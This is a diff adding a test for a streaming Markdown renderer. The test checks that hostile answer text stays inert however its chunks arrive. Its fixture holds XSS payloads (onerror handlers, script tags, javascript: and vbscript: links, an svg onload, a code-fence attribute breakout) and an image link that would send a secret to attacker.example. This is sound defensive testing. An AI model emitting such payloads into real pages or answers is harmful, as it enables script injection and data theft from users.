@@ -101,6 +101,55 @@ describe('Markdown while streaming', () => {
     once.dispose();
   }, 60_000); // three chunk sizes over 30 sections: seconds on a loaded machine
 
+  test('a hostile answer is harmless on screen however its chunks fall', async () => {
+    const hostile = [
+      'Hello <img src=x onerror=alert(1)> and <script>alert(2)</script>',
+      '',
+      '[bad](javascript:alert(1)) [data](data:text/html,hi) [ok](https://example.org) ![leak](https://attacker.example/leak.png?d=secret)',
+      '',
+      '```js" onmouseover="x',
+      '</code></pre><img src=y onerror=alert(3)>',
+      '```',
+      '',
+      '<iframe src="https://attacker.example/"></iframe> <a href="javascript:alert(4)" onclick="x()">a</a> <svg onload=alert(5)>',
+      '',
+      '| <img src=z onerror=alert(6)> | b |',
+      '|---|---|',
+      '| [x](vbscript:msgbox) | <b onmouseover=alert(7)>2</b> |',
+      '',
+    ].join('\n');
+    // Anything that runs script, loads an address or leaves the sanitiser's allow-list.
+    const harm = (root: Element): string[] => {
+      const found: string[] = [];
+      for (const el of Array.from(root.querySelectorAll('*'))) {
+        if (['IMG', 'SCRIPT', 'IFRAME', 'SVG', 'OBJECT', 'EMBED', 'STYLE'].includes(el.tagName.toUpperCase())) found.push(el.tagName);
+        for (const a of Array.from(el.attributes)) {
+          if (a.name.startsWith('on') || a.name === 'src' || a.name === 'style') found.push(`${el.tagName} ${a.name}`);
+          if (a.name === 'href' && !/^(https?:|mailto:|#)/i.test(a.value.trim())) found.push(`${el.tagName} href=${a.value}`);
+        }
+      }
+      return found;
+    };
+    for (const size of [1, 2, 3, 5, 8, 13, 21, 64, hostile.length]) {
+      const [text, setText] = createSignal('');
+      const [streaming, setStreaming] = createSignal(true);
+      const live = mount(text, streaming);
+      for (let i = 0; i < hostile.length; i += size) {
+        setText(hostile.slice(0, i + size));
+        expect(harm(live.root), `chunks of ${size}, ${i + size} characters`).toEqual([]);
+      }
+      await settled();
+      expect(harm(live.root), `chunks of ${size}, laid out`).toEqual([]);
+      setStreaming(false);
+      await settled();
+      expect(harm(live.root), `chunks of ${size}, ended`).toEqual([]);
+      // What is left of the hostile parts is text, and the one good link stays a link.
+      expect(live.root.querySelectorAll('a[href="https://example.org"]')).toHaveLength(1);
+      expect(live.root.textContent).toContain('leak');
+      live.dispose();
+    }
+  }, 60_000);
+
   test('a burst of closed blocks is laid out a few at a time; the rest waits in place as plain text', async () => {
     // Every reading of this clock moves it on by 2.5 ms, against a budget of 4: at most two steps a slice.
     let now = 0;
